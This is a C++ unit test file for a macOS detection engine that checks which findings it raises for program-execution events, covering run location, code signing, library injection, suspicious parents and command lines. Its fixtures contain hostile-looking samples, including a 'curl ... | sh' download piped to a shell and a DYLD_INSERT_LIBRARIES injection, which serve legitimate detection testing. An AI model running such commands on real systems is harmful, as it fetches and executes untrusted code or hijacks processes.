/*
 * Checks the findings raised when a program is executed: where it lies, how it is signed, which
 * dynamic loader variables it gets, who started it and what its command line says. Each Case gives
 * a list of exec events and the finding lines expected from one pass over them. The order of those
 * lines matters, since one event can set off several rules. A separate test checks the process
 * name and explanation, which the lines don't show.
 */
#include "DetectionTestSupport.h"

#include <gtest/gtest.h>

namespace {

using namespace detection_test;

// The id doubles as the time in seconds, so events with rising ids are also in time order. The
// parent is a platform shell, which keeps the rule for suspicious children quiet unless a case
// builds its own event with another parent.
ESEvent exec(std::int64_t id, ESProcessInfo image, std::initializer_list<std::string> args = {})
{
    return Ev("exec", id, static_cast<double>(id))
        .by(platform("/bin/zsh", 90))
        .on(std::move(image))
        .args(args);
}

// Takes the process by value, so the caller's copy keeps its hash and a builder's result can be
// wrapped in place.
ESProcessInfo withCDHash(ESProcessInfo p, std::string cdhash)
{
    p.cdhash = std::move(cdhash);
    return p;
}

// An empty want means that the events must raise nothing.
struct Case {
    std::string_view name;
    std::vector<ESEvent> events;
    std::vector<std::string> want;
};

// Signature findings repeat once per title and code hash: two paths with hash "abc" give one line,
// while unsigned and ad-hoc code with hash "h" give two. Without a usable hash, meaning none,
// empty or forty zeros, the path takes its place. A location finding replaces the signature
// finding, so an unsigned program in /tmp gives one line, not two. AllStepsTogether fixes the
// order for one event: location, library injection, parent, then command line. With no arguments
// the command line is the program's path.
const Case kCases[] = {
    {"NoTargetNoFinding", {Ev("exec").args({"base64", "-d"})}, {}},
    {"UnsignedUnderTmp", {exec(1, unsignedProcess("/private/tmp/payload"))},
        {"Execution from /tmp [high] T1204.002: /private/tmp/payload"}},
    {"HiddenPlatformProgram", {exec(1, platform("/usr/bin/.helper"), {".helper", "--run"})},
        {"Execution from hidden path [medium] T1564.001: .helper --run"}},
    {"DeveloperIDInDownloads", {exec(1, process("/Users/a/Downloads/Tool.app/Contents/MacOS/Tool"))},
        {"Execution from Downloads [medium] T1204.002: /Users/a/Downloads/Tool.app/Contents/MacOS/Tool"}},
    {"AdhocOncePerCDHash",
        {exec(1, withCDHash(adhoc("/Users/a/bin/tool"), "abc")),
            exec(2, withCDHash(adhoc("/Users/a/bin/tool"), "abc")),
            exec(3, withCDHash(adhoc("/Users/a/other/tool"), "abc"))},
        {"Ad-hoc signed binary executed [medium] T1204.002: /Users/a/bin/tool (ad-hoc)"}},
    {"AdhocOncePerPathWithoutCDHash",
        {exec(1, adhoc("/Users/a/bin/tool")), exec(2, adhoc("/Users/a/bin/tool")),
            exec(3, adhoc("/Users/a/bin/tool2"))},
        {"Ad-hoc signed binary executed [medium] T1204.002: /Users/a/bin/tool (ad-hoc)",
            "Ad-hoc signed binary executed [medium] T1204.002: /Users/a/bin/tool2 (ad-hoc)"}},
    {"UnsignedAndAdhocTitlesDedupeApart",
        {exec(1, withCDHash(unsignedProcess("/Users/a/x"), "h")),
            exec(2, withCDHash(adhoc("/Users/a/x"), "h"))},
        {"Unsigned binary executed [medium] T1204.002: /Users/a/x (unsigned)",
            "Ad-hoc signed binary executed [medium] T1204.002: /Users/a/x (ad-hoc)"}},
    // eslogger writes forty zeros as the hash of unsigned code: the path tells
    // those programs apart.
    {"UnsignedOncePerPathWithZeroCDHash",
        {exec(1, withCDHash(unsignedProcess("/Users/a/x"), std::string(40, '0'))),
            exec(2, withCDHash(unsignedProcess("/Users/a/y"), std::string(40, '0'))),
            exec(3, withCDHash(unsignedProcess("/Users/a/z"), std::string(40, '0'))),
            exec(4, withCDHash(unsignedProcess("/Users/a/x"), std::string(40, '0')))},
        {"Unsigned binary executed [medium] T1204.002: /Users/a/x (unsigned)",
            "Unsigned binary executed [medium] T1204.002: /Users/a/y (unsigned)",
            "Unsigned binary executed [medium] T1204.002: /Users/a/z (unsigned)"}},
    {"AdhocOncePerPathWithEmptyCDHash",
        {exec(1, withCDHash(adhoc("/Users/a/x"), "")), exec(2, withCDHash(adhoc("/Users/a/y"), ""))},
        {"Ad-hoc signed binary executed [medium] T1204.002: /Users/a/x (ad-hoc)",
            "Ad-hoc signed binary executed [medium] T1204.002: /Users/a/y (ad-hoc)"}},
    {"UnsignedInBuildFolder",
        {exec(1, unsignedProcess("/opt/homebrew/bin/rg")),
            exec(2, unsignedProcess("/Users/a/src/app/target/debug/app"))},
        {}},
    {"DeveloperSignedElsewhere", {exec(1, process("/Applications/Editor.app/Contents/MacOS/Editor"))}, {}},
    {"LibraryInjection",
        {Ev("exec", 1, 1)
                .by(platform("/bin/zsh"))
                .on(platform("/usr/bin/python3"))
                .dyld({"DYLD_INSERT_LIBRARIES=/tmp/x.dylib", "DYLD_FORCE_FLAT_NAMESPACE=1"})},
        {"Dynamic library injection [high] T1574.006: python3: DYLD_INSERT_LIBRARIES=/tmp/x.dylib "
         "DYLD_FORCE_FLAT_NAMESPACE=1"}},
    {"ShellChildOfBrowser",
        {Ev("exec", 1, 1)
                .by(process("/Applications/Safari.app/Contents/MacOS/Safari"))
                .on(platform("/bin/sh"))
                .args({"sh", "-c", "echo hi"})},
        {"Suspicious child of Safari [high] T1204.002: Safari → sh -c echo hi"}},
    {"OtherChildOfBrowser",
        {Ev("exec", 1, 1)
                .by(process("/Applications/Safari.app/Contents/MacOS/Safari"))
                .on(platform("/usr/bin/say"))
                .args({"say", "hi"})},
        {}},
    {"ShellChildOfTerminal",
        {Ev("exec", 1, 1)
                .by(platform("/System/Applications/Utilities/Terminal.app/Contents/MacOS/Terminal"))
                .on(platform("/bin/sh"))},
        {}},
    {"TwoCommandRulesShareTheSummary",
        {exec(1, platform("/usr/bin/curl"), {"curl", "-s", "http://198.51.100.9/p", "|", "sh"})},
        {"Download piped to shell [high] T1059.004: curl -s http://198.51.100.9/p | sh",
            "Tool transfer to unusual location [medium] T1105: curl -s http://198.51.100.9/p | sh"}},
    {"CommandLineFallsBackToThePath", {exec(1, platform("/usr/bin/whoami"))},
        {"User / host discovery [info] T1033: /usr/bin/whoami"}},
    {"AllStepsTogether",
        {Ev("exec", 1, 1)
                .by(process("/Applications/Mail.app/Contents/MacOS/Mail"))
                .on(unsignedProcess("/tmp/curl"))
                .args({"curl", "-o", "/tmp/a", "x"})
                .dyld({"DYLD_X=1"})},
        {"Execution from /tmp [high] T1204.002: curl -o /tmp/a x",
            "Dynamic library injection [high] T1574.006: curl: DYLD_X=1",
            "Suspicious child of Mail [high] T1204.002: Mail → curl -o /tmp/a x",
            "Tool transfer to unusual location [medium] T1105: curl -o /tmp/a x"}},
};

// Failures name the case instead of dumping its bytes.
void PrintTo(const Case& c, std::ostream* os)
{
    *os << c.name;
}

class ExecRules : public ::testing::TestWithParam<Case> { };

TEST_P(ExecRules, RaiseTheExpectedFindings)
{
    // Each case is a pass of its own, so what one case has already reported can't hide a finding
    // in the next.
    EXPECT_EQ(lines(runOn(GetParam().events)), GetParam().want);
}

INSTANTIATE_TEST_SUITE_P(Cases, ExecRules, ::testing::ValuesIn(kCases),
    [](const auto& info) { return std::string(info.param.name); });

// The process shown is the program being started, not the shell that started it. An instigator,
// when present, takes its place.
TEST(ExecFinding, NamesTheNewImageUnlessAnInstigatorIsPresent)
{
    ESEvent plain = exec(1, unsignedProcess("/tmp/x", 4242));
    // The copy differs only in id and instigator, so a difference in the process text can come
    // from nothing else.
    ESEvent instigated = plain;
    // A separate id keeps the two apart as events. They share one time, so the findings come out
    // in the order of the list.
    instigated.id = EventID{2};
    instigated.instigator = process("/usr/libexec/xpcproxy", 7);
    const auto findings = runOn({plain, instigated});
    // Two findings for one path also show that the location rule, unlike the signature rule,
    // doesn't drop repeats. The check must stop the test, as both entries are indexed below.
    ASSERT_EQ(findings.size(), 2u);
    EXPECT_EQ(findings[0].process, "x (4242)");
    EXPECT_EQ(findings[1].process, "xpcproxy (7)");
    EXPECT_EQ(findings[0].explanation,
        "Legitimate software rarely runs from world-writable, download or hidden locations.");
}

} // namespace
